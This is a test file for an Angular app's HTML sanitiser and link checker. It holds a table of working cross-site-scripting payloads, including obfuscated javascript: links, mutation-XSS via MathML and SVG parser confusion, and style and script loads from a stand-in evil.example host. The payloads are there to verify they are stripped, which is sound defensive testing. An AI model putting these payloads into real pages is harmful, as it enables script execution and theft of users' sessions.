/*
 * Runs note bodies through the cleaner and checks what comes out, using one table of hostile
 * samples and one of ordinary study content. A hostile sample is cleaned, written out as HTML,
 * parsed again and walked element by element against allow-lists kept here, apart from the
 * cleaner's own. An ordinary sample must match an expected string exactly and then pass the same
 * walk. Other tests put cleaned nodes into real elements, directly or through the directive, and
 * watch a flag on window that a sample's code would set if it ran. The last table checks link
 * addresses on their own.
 */
import { Component, signal } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { HEADER_ID_PREFIX, TABLE_BOX_CLASS, cleanArticleBody, outsideLink } from './article-body';
import { ArticleBodyDirective } from './article-body.directive';

/**
 * Written out again instead of imported from the cleaner, so that widening the cleaner's list by
 * mistake does not widen the check with it. An element added there on purpose has to be added here
 * too before a sample can use it.
 */
const KEPT_TAGS = new Set(
  'h1 h2 h3 h4 h5 h6 p br hr div span blockquote pre code kbd samp var strong b em i u s del ins mark small sub sup abbr cite q dfn time ul ol li dl dt dd table caption colgroup col thead tbody tfoot tr th td figure figcaption img a'.split(
    ' ',
  ),
);
/**
 * `target` and `rel` are not on the cleaner's list for bodies: it sets them itself on links whose
 * address passed. `class` is missing because the walk below treats it separately.
 */
const KEPT_ATTRIBUTES = new Set(
  'href src alt title width height colspan rowspan scope headers start type reversed value id lang dir datetime target rel'.split(' '),
);
const MATHML = 'http://www.w3.org/1998/Math/MathML';
/**
 * `semantics` and `annotation` stand here because the cleaner adds them to DOMPurify's MathML
 * profile. `mglyph`, `annotation-xml` and `maction` are absent, so a sample that let one through
 * would fail.
 */
const KEPT_MATHML_TAGS = new Set(
  'math menclose merror mfenced mfrac mi mlabeledtr mmultiscripts mn mo mover mpadded mphantom mroot mrow ms mspace msqrt mstyle msub msup msubsup mtable mtd mtext mtr munder munderover semantics annotation'.split(
    ' ',
  ),
);
/** Presentational attributes only: no href, no id, no style, no encoding, no namespace declarations. */
const KEPT_MATHML_ATTRIBUTES = new Set(
  'accent accentunder align bevelled close columnalign columnlines columnspacing columnspan denomalign depth dir display displaystyle fence frame height largeop length linethickness lquote lspace mathbackground mathcolor mathsize mathvariant maxsize minsize movablelimits notation numalign open rowalign rowlines rowspacing rowspan rspace rquote scriptlevel scriptminsize scriptsizemultiplier selection separator separators stretchy subscriptshift supscriptshift symmetric voffset width'.split(
    ' ',
  ),
);

/** The cleaned body as the page shows it, written out as HTML. */
function clean(body: unknown): string {
  // Nodes inside a template belong to an inert document, so a picture or handler the cleaner let
  // through would not start while the result is being written out.
  const template = document.createElement('template');
  template.content.append(cleanArticleBody(body));
  return template.innerHTML;
}

/** Parses HTML as `innerHTML` would, without running or loading anything. */
function parse(html: string): DocumentFragment {
  // The content of a template is parsed by the full HTML rules but stays inert: scripts do not run
  // and pictures do not load. That lets the checks look at markup that failed to be cleaned
  // without setting it off.
  const template = document.createElement('template');
  template.innerHTML = html;
  return template.content;
}

/**
 * One trip through the parser and back gives HTML in the browser's own spelling. A table row
 * written without `tbody` gains one, for example, so two strings can be compared without regard to
 * such differences.
 */
function reserialise(html: string): string {
  const template = document.createElement('template');
  template.innerHTML = html;
  return template.innerHTML;
}

/** Everything that could run code, load a style or leave the app must be gone. */
function expectHarmless(cleaned: string): void {
  // The check works on the string parsed afresh, not on the cleaner's own nodes, because markup
  // can change meaning between being written out and being read again.
  const fragment = parse(cleaned);
  for (const element of Array.from(fragment.querySelectorAll('*'))) {
    const tag = element.localName;
    // MathML has its own lists and skips the HTML rules below. As `href` is not on the attribute
    // list, a link on a formula fails here whatever its address is.
    if (element.namespaceURI === MATHML) {
      expect(KEPT_MATHML_TAGS.has(tag), `MathML element <${tag}>`).toBe(true);
      for (const { name } of Array.from(element.attributes))
        expect(KEPT_MATHML_ATTRIBUTES.has(name), `attribute ${name} on <${tag}>`).toBe(true);
      continue;
    }
    // With MathML handled above, this leaves HTML as the one namespace still accepted; an SVG
    // element fails here even if its name, such as `a`, is on the HTML list.
    expect(element.namespaceURI, tag).toBe('http://www.w3.org/1999/xhtml');
    expect(KEPT_TAGS.has(tag), `element <${tag}>`).toBe(true);
    for (const { name, value } of Array.from(element.attributes)) {
      // The one class accepted is that of the box the cleaner puts around a table. A class from
      // the body itself, such as `ion-page` in one sample, would fail because the value differs.
      if (name === 'class') {
        expect([tag, value]).toEqual(['div', TABLE_BOX_CLASS]);
        continue;
      }
      expect(KEPT_ATTRIBUTES.has(name), `attribute ${name} on <${tag}>`).toBe(true);
      if (name === 'href') {
        expect(tag).toBe('a');
        // No base is given, so a relative address makes the URL constructor throw and fails the
        // test just as a forbidden scheme does.
        expect(['http:', 'https:', 'mailto:']).toContain(new URL(value).protocol);
      }
      if (name === 'src') {
        expect(tag).toBe('img');
        // The `;` or `,` after the type makes it match as a whole word: `data:image/png;base64,`
        // passes, while `data:image/svg+xml;base64,` and `data:text/html,` do not.
        expect(value).toMatch(/^(https?:|data:image\/(png|jpeg|gif|webp)[;,])/);
      }
      // An id may remain on a header cell only, and with the prefix, so a body cannot bring in an
      // id such as `location` or `cookie`.
      if (name === 'id') expect([tag, value.startsWith(HEADER_ID_PREFIX)]).toEqual(['th', true]);
      // The numbering attributes are on the common list but mean something on one element each, so
      // their owner is checked as well.
      if (['type', 'reversed', 'start'].includes(name)) expect(tag).toBe('ol');
      if (name === 'value') expect(tag).toBe('li');
    }
  }
  // What was checked is what the browser builds: parsing the result again changes nothing.
  expect(reserialise(cleaned)).toBe(cleaned);
}

/**
 * `kind` completes the test's title. `keeps` is given where the readable words around or inside
 * the removed markup have to survive; without it, only the absence of harm is checked.
 */
interface HostileCase {
  kind: string;
  body: string;
  /** Text that must still be shown. */
  keeps?: string[];
}

const HOSTILE: HostileCase[] = [
  { kind: 'script element', body: '<p>before</p><script>window.__pwned = true</script><p>after</p>', keeps: ['before', 'after'] },
  { kind: 'script with a source, upper case', body: '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT><p>text</p>', keeps: ['text'] },
  { kind: 'onerror on a picture', body: '<img src="https://cdn.example/a.png" onerror="window.__pwned = true">' },
  { kind: 'handlers on a paragraph', body: '<p onclick="alert(1)" onmouseover="alert(2)" ONFOCUS="alert(3)">tap</p>', keeps: ['tap'] },
  {
    kind: 'onload on body and svg',
    body: '<body onload="alert(1)"><svg onload="alert(2)"><circle r="4"></circle></svg><p>x</p>',
    keeps: ['x'],
  },
  { kind: 'ontoggle on details', body: '<details open ontoggle="alert(1)"><summary>more</summary>hidden</details>' },
  { kind: 'javascript: link', body: '<a href="javascript:alert(1)">checklist</a>', keeps: ['checklist'] },
  { kind: 'javascript: link, decimal entities', body: '<a href="&#106;&#97;vascript:alert(1)">quiz</a>', keeps: ['quiz'] },
  { kind: 'javascript: link, hex entities and &colon;', body: '<a href="&#x6A;avascript&colon;alert(1)">quiz</a>' },
  { kind: 'javascript: link, blanks and mixed case', body: '<a href="  JaVaScRiPt:alert(1)  ">quiz</a>' },
  { kind: 'javascript: link, tab and newline inside', body: '<a href="jav&#x09;ascr&#x0A;ipt:alert(1)">quiz</a>' },
  { kind: 'javascript: link, leading control characters', body: '<a href="\u0001\u001fjavascript:alert(1)">quiz</a>' },
  { kind: 'data: link', body: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">open</a>' },
  { kind: 'data: picture', body: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+" alt="pic">' },
  { kind: 'vbscript: link', body: '<a href="vbscript:msgbox(1)">old</a>' },
  {
    kind: 'svg with script and xlink',
    body: '<svg><script>alert(1)</script><a xlink:href="javascript:alert(2)"><text>go</text></a></svg>',
  },
  { kind: 'MathML link', body: '<math href="javascript:alert(1)"><mi>x</mi></math>' },
  {
    kind: 'MathML style confusion',
    body: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  },
  { kind: 'svg style confusion', body: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">' },
  { kind: 'noscript reparse', body: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>' },
  { kind: 'form in math in form', body: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>' },
  {
    kind: 'srcdoc frame',
    body: '<iframe srcdoc="&lt;script&gt;parent.__pwned=true&lt;/script&gt;"></iframe><p>after</p>',
    keeps: ['after'],
  },
  { kind: 'javascript: frame', body: '<iframe src="javascript:parent.__pwned=true"></iframe>' },
  { kind: 'base element', body: '<base href="https://evil.example/"><a href="https://ok.example/">ok</a>' },
  { kind: 'meta refresh', body: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>x</p>' },
  {
    kind: 'form with formaction',
    body: '<form action="https://evil.example/"><input name="q"><button formaction="javascript:alert(1)">Go</button></form>',
  },
  { kind: 'button outside its form', body: '<form id="f"></form><button form="f" formaction="javascript:alert(1)">Send</button>' },
  {
    kind: 'style element that loads',
    body: '<style>@import "https://evil.example/x.css"; p { background: url(https://evil.example/t) }</style><p>styled</p>',
    keeps: ['styled'],
  },
  {
    kind: 'style attribute that loads',
    body: '<p style="background-image: url(https://evil.example/t); width: expression(alert(1))">x</p>',
  },
  { kind: 'stylesheet link', body: '<link rel="stylesheet" href="https://evil.example/x.css"><p>x</p>' },
  { kind: 'object and embed', body: '<object data="javascript:alert(1)"></object><embed src="javascript:alert(2)">' },
  { kind: 'template content', body: '<template><script>alert(1)</script><img src=x onerror=alert(1)></template><p>x</p>' },
  {
    kind: 'clobbering ids and app classes',
    body: '<img src="https://cdn.example/a.png" id="cookie" name="cookie" class="ion-page"><a href="https://ok.example/" target="_top" id="location">ok</a>',
  },
  {
    kind: 'picture srcset and video poster',
    body: '<img srcset="https://evil.example/a.png 1x"><video poster="https://evil.example/p.png"></video>',
  },
  { kind: 'relative addresses', body: '<a href="/setting">settings</a><img src="../assets/x.png">' },
  { kind: 'data: page as a picture', body: '<img src="data:text/html,<script>alert(1)</script>" alt="pic">' },
  { kind: 'data: picture in a link', body: '<a href="data:image/png;base64,iVBORw0KGgo=">open</a>', keeps: ['open'] },
  {
    kind: 'MathML: HTML inside an annotation-xml of type text/html',
    body: '<math><annotation-xml encoding="text/html"><img src=x onerror=alert(1)><p>t</p></annotation-xml></math>',
  },
  {
    kind: 'MathML: an annotation claiming HTML',
    body: '<math><semantics><mi>x</mi><annotation encoding="text/html"><img src=x onerror=alert(1)></annotation></semantics></math>',
  },
  { kind: 'MathML: svg and style inside mi', body: '<math><mi><svg><style><img src=x onerror=alert(1)></style></svg></mi></math>' },
  {
    kind: 'MathML: malignmark',
    body: '<math><mtext><table><malignmark><style><img src=x onerror=alert(1)></style></malignmark></table></mtext></math>',
  },
  {
    kind: 'MathML: style element and style attribute',
    body: '<math><style>@import "https://evil.example/x.css"</style><mi style="background:url(https://evil.example/t)">x</mi></math>',
    keeps: ['x'],
  },
  {
    kind: 'MathML: links',
    body: '<math><mi href="javascript:alert(1)">x</mi><mi xlink:href="javascript:alert(2)">y</mi><maction actiontype="statusline">z</maction></math>',
  },
  { kind: 'MathML: HTML after a closed math', body: '<math><mi></math><img src=x onerror=alert(1)></mi>' },
  {
    kind: 'MathML: ids and namespaces',
    body: '<math xmlns="http://www.w3.org/1999/xhtml" id="cookie"><mi id="location" xml:id="x">v</mi></math>',
    keeps: ['v'],
  },
  { kind: 'customised built-in element', body: '<p is="x-trap" onclick="alert(1)">tap</p><p>after</p>', keeps: ['tap', 'after'] },
  {
    kind: 'customised built-ins nested, with handlers and a script inside',
    body: '<div is="x" onclick="alert(1)"><h2 is="y">Section 3</h2><img is="z" src=x onerror=alert(1)><script is="w">alert(2)</script></div>',
    keeps: ['Section 3'],
  },
];

/**
 * Without `becomes`, the body must come out as it went in, apart from the parser's own spelling.
 * With it, the change is part of the rule being tested. In the sample on header ids, the cells
 * name `t`, `d` and `lost`: `t` and `d` belong to header cells and gain the prefix, `lost` matches
 * no header and goes, and the header `n` loses its id because no cell names it.
 */
const BENIGN: { kind: string; body: string; becomes?: string }[] = [
  {
    kind: 'a section marked as a customised built-in',
    body: '<div is="x"><h2>Section 3</h2><p lang="en" is="y">Text <b is="z">bold</b></p></div><math is="m"><mi>x</mi></math>',
    becomes: '<div><h2>Section 3</h2><p lang="en">Text <b>bold</b></p></div><math><mi>x</mi></math>',
  },
  { kind: 'a fraction in a sentence', body: 'Fraction: <math><mfrac><mn>1</mn><mn>2</mn></mfrac></math> and' },
  {
    kind: 'presentational MathML',
    body:
      '<math display="block"><mrow><mi mathvariant="bold">x</mi><mo>=</mo><mfrac><mrow><mo>−</mo><mi>b</mi><mo>±</mo><msqrt><msup><mi>b</mi><mn>2</mn></msup><mo>−</mo><mn>4</mn><mi>a</mi><mi>c</mi></msqrt></mrow><mrow><mn>2</mn><mi>a</mi></mrow></mfrac></mrow></math>' +
      '<math><msub><mi>x</mi><mn>1</mn></msub><msubsup><mo>∫</mo><mn>0</mn><mn>1</mn></msubsup><mroot><mi>x</mi><mn>3</mn></mroot><mspace width="1em"></mspace><mtext>if</mtext>' +
      '<mover><mi>v</mi><mo>→</mo></mover><munder><mo>lim</mo><mi>n</mi></munder><munderover><mo>∑</mo><mi>i</mi><mi>n</mi></munderover></math>' +
      '<math><mtable><mtr><mtd><mn>1</mn></mtd><mtd><mn>0</mn></mtd></mtr></mtable></math>',
  },
  {
    kind: 'MathML with its source kept as an annotation',
    body: '<math><semantics><mi>x</mi><annotation encoding="application/x-tex">x</annotation></semantics></math>',
    becomes: '<math><semantics><mi>x</mi><annotation>x</annotation></semantics></math>',
  },
  {
    kind: 'exam parts lettered and numbered by the list',
    body: '<ol type="a"><li>first</li><li value="4">fourth</li></ol><ol reversed="" start="3" type="i"><li>iii</li></ol>',
  },
  {
    kind: 'list numbering only where it means something',
    body: '<ul type="disc" start="2"><li value="3">x</li></ul><p type="a" value="1" reversed="">y</p>',
    becomes: '<ul><li value="3">x</li></ul><p>y</p>',
  },
  {
    kind: 'pictures given as data addresses of the four picture types',
    body: '<img src="data:image/png;base64,iVBORw0KGgo=" alt="a"><img src="data:image/jpeg;base64,/9j/" alt="b"><img src="data:image/gif,GIF89a" alt="c"><img src="data:image/webp;base64,UklGRg==" alt="d">',
  },
  {
    kind: 'header ids that the table refers to',
    body: '<table><tr><th id="t">Time</th><th id="d">Distance</th><th id="n">None</th></tr><tr><td headers="t">2 s</td><td headers="d lost">4 m</td><td headers="lost">-</td></tr></table><p id="x">p</p>',
    becomes: `<div class="${TABLE_BOX_CLASS}"><table><tbody><tr><th id="note-t">Time</th><th id="note-d">Distance</th><th>None</th></tr><tr><td headers="note-t">2 s</td><td headers="note-d">4 m</td><td>-</td></tr></tbody></table></div><p>p</p>`,
  },
  {
    kind: 'headers naming a header cell of another table',
    body: '<table><tr><th id="a">A</th></tr></table><table><tr><td headers="a">1</td></tr></table>',
    becomes: `<div class="${TABLE_BOX_CLASS}"><table><tbody><tr><th>A</th></tr></tbody></table></div><div class="${TABLE_BOX_CLASS}"><table><tbody><tr><td>1</td></tr></tbody></table></div>`,
  },
  {
    kind: 'headings and paragraphs',
    body: '<h1>A</h1><h2>B</h2><h3>C</h3><p>Text with <strong>bold</strong>, <b>b</b>, <em>italic</em>, <i>i</i>, <u>u</u> and <code>x = 1</code>.</p>',
  },
  {
    kind: 'lists',
    body: '<ul><li>one</li><li>two <em>more</em></li></ul><ol start="3"><li>three</li></ol><dl><dt>term</dt><dd>meaning</dd></dl>',
  },
  {
    kind: 'table',
    body: '<table><caption>Methods</caption><thead><tr><th scope="col">A</th><th scope="col">B</th></tr></thead><tbody><tr><td colspan="2" rowspan="1">x</td></tr></tbody></table>',
    becomes: `<div class="${TABLE_BOX_CLASS}"><table><caption>Methods</caption><thead><tr><th scope="col">A</th><th scope="col">B</th></tr></thead><tbody><tr><td colspan="2" rowspan="1">x</td></tr></tbody></table></div>`,
  },
  { kind: 'picture', body: '<p><img src="https://cdn.example/notes/101.svg" alt="A parabola" width="200" height="200" title="Graph"></p>' },
  { kind: 'figure', body: '<figure><img src="http://127.0.0.1:8788/images/a.svg" alt=""><figcaption>Sketch</figcaption></figure>' },
  {
    kind: 'web link with query and fragment',
    body: '<p>See <a href="https://www.tarnwick.com/notes?x=1&amp;y=2#top" title="site">the site</a>.</p>',
    becomes:
      '<p>See <a href="https://www.tarnwick.com/notes?x=1&amp;y=2#top" title="site" target="_blank" rel="noopener noreferrer">the site</a>.</p>',
  },
  {
    kind: 'mail link',
    body: '<a href="mailto:help@tarnwick.com">write</a>',
    becomes: '<a href="mailto:help@tarnwick.com" target="_blank" rel="noopener noreferrer">write</a>',
  },
  {
    kind: 'quotes, code and rules',
    body: '<blockquote><p>(x + 2)(x + 3) = 0</p></blockquote><pre>x = 1\n  y = 2</pre><hr><p><q>short</q> <cite>Book</cite></p>',
  },
  {
    kind: 'science notation',
    body: '<p>H<sub>2</sub>O and x<sup>2</sup>, <del>old</del> <ins>new</ins>, <mark>key</mark>, <small>aside</small>, <abbr title="Ordinary Level">O</abbr></p>',
  },
  { kind: 'symbols and entities', body: '<p>ax² + bx − c &lt; 0 &amp; √(b² − 4ac) &gt; 0 — “quoted”</p>' },
  { kind: 'prose that mentions schemes', body: '<p>Never paste javascript: or data: addresses into a browser.</p>' },
  { kind: 'text direction and language', body: '<p lang="fr" dir="ltr">Bonjour</p><span>inline</span><div>block</div>' },
];

describe('cleanArticleBody', () => {
  describe('hostile fragments', () => {
    // The walk proves that no live markup is left; the lines after it look at the words a reader
    // would see.
    it.each(HOSTILE)('$kind: nothing harmful is left', ({ body, keeps }) => {
      const cleaned = clean(body);
      expectHarmless(cleaned);
      const text = parse(cleaned).textContent ?? '';
      for (const words of keeps ?? []) expect(text).toContain(words);
      // Dropped wrappers keep their text, so the source of a removed script could end up as
      // visible prose. The walk looks at elements and attributes and would not notice that.
      expect(text).not.toMatch(/pwned|alert\(/);
    });

    it('keeps the link text and the picture of what it disarms', () => {
      const cleaned = parse(
        clean('<a href="javascript:alert(1)">checklist</a><img src="https://cdn.example/a.png" onerror="alert(1)" alt="pic">'),
      );
      // The link loses its address but keeps its words. `target` and `rel` are missing too,
      // because the cleaner adds them only after an address has passed.
      expect(cleaned.querySelector('a')?.outerHTML).toBe('<a>checklist</a>');
      expect(cleaned.querySelector('img')?.outerHTML).toBe('<img src="https://cdn.example/a.png" alt="pic">');
    });

    // The cleaner writes back the parsed address and not the original text, so what was checked is
    // exactly what a click opens. Here the outer blanks go, the host becomes lower case and the
    // inner blank becomes %20.
    it('gives links the address that was checked, in its normal form', () => {
      const link = parse(clean('<a href=" https://Www.Tarnwick.com/a b ">x</a>')).querySelector('a');
      expect(link?.getAttribute('href')).toBe('https://www.tarnwick.com/a%20b');
    });
  });

  describe('benign fragments', () => {
    it.each(BENIGN)('$kind: survives whole', ({ body, becomes }) => {
      const cleaned = clean(body);
      // The expected string takes the same trip through the parser, so a sample may be written in
      // short form. The cleaned side is compared as it is, and any attribute lost or added shows
      // up as a difference.
      expect(cleaned).toBe(reserialise(becomes ?? body));
      // Ordinary content has to pass the walk as well, which shows that the lists above still
      // accept what the cleaner rightly keeps.
      expectHarmless(cleaned);
    });
  });

  it('an element marked with `is` keeps its content but never becomes the element of that name', () => {
    // Stands for a customised built-in that the app's page might have registered. Its callback
    // leaves a mark on window as soon as such an element enters the document.
    class Trap extends HTMLDivElement {
      connectedCallback(): void {
        (window as { __pwned?: boolean }).__pwned = true;
      }
    }
    // Registered before cleaning, so the name already means something when the body is parsed. A
    // registration cannot be undone and a second one under the same name throws, so the name must
    // stay unique among these tests.
    customElements.define('x-trap-div', Trap, { extends: 'div' });
    // The host is attached to the document because connectedCallback runs only for connected
    // elements; in a detached host the flag would stay unset even for a real Trap.
    const host = document.body.appendChild(document.createElement('section'));
    host.append(cleanArticleBody('<div is="x-trap-div"><h2>Section 3</h2><div is="x-trap-div">inner</div></div>'));
    expect(host.innerHTML).toBe('<div><h2>Section 3</h2><div>inner</div></div>');
    // The markup above shows that the attribute is gone, but not which class the element was built
    // from. Removing `is` from an element already tied to the name would not change its class,
    // hence this separate check.
    expect(host.querySelector('div')).not.toBeInstanceOf(Trap);
    // Covers the inner div as well, since either one would have set the flag on entering the
    // document.
    expect((window as { __pwned?: boolean }).__pwned).toBeUndefined();
    host.remove();
  });

  // The array matters most here: turned into a string it would read `<p>x</p>`, so this shows that
  // a value is refused by its type and not converted first.
  it.each([undefined, null, 42, '', ['<p>x</p>']])('gives nothing for %j', (body) => {
    expect(clean(body)).toBe('');
  });
});

describe('ArticleBodyDirective', () => {
  @Component({ imports: [ArticleBodyDirective], template: '<div [appArticleBody]="body()"></div>' })
  class Host {
    /**
     * Typed as unknown, like the directive's input, so the test can also set a value that is not
     * text.
     */
    readonly body = signal<unknown>('<p>one</p>');
  }

  it('puts in the cleaned nodes, replaces them when the body changes, and runs nothing', async () => {
    const fixture = TestBed.createComponent(Host);
    // The directive writes to the element from an effect, which does not run at the moment a
    // signal is set. Each change therefore has to settle before the element is read.
    await fixture.whenStable();
    const div = (fixture.nativeElement as HTMLElement).querySelector('div')!;
    expect(div.innerHTML).toBe('<p>one</p>');
    fixture.componentInstance.body.set('<img src=x onerror="window.__pwned=true"><math><mn>2</mn></math>');
    await fixture.whenStable();
    // The first paragraph is gone, so the new nodes replace the old ones and are not added after
    // them. The picture stays as a bare `<img>`: its handler is dropped, and `x` is not an
    // absolute address, so `src` goes too.
    expect(div.innerHTML).toBe('<img><math><mn>2</mn></math>');
    expect((window as { __pwned?: boolean }).__pwned).toBeUndefined();
    fixture.componentInstance.body.set(undefined);
    await fixture.whenStable();
    // Undefined gives an empty fragment, and replacing the children with that empties the element
    // instead of leaving the previous note on show.
    expect(div.childNodes).toHaveLength(0);
  });
});

describe('outsideLink', () => {
  it.each([
    ['https://www.tarnwick.com/', 'https://www.tarnwick.com/'],
    ['HTTP://example.com', 'http://example.com/'],
    ['mailto:help@tarnwick.com', 'mailto:help@tarnwick.com'],
    ['javascript:alert(1)', null],
    [' java\tscript:alert(1)', null],
    ['vbscript:x', null],
    ['data:text/html,x', null],
    ['tel:123', null],
    ['/home', null],
    ['#top', null],
    [null, null],
  ])('%j gives %j', (href, expected) => {
    expect(outsideLink(href)).toBe(expected);
  });
});
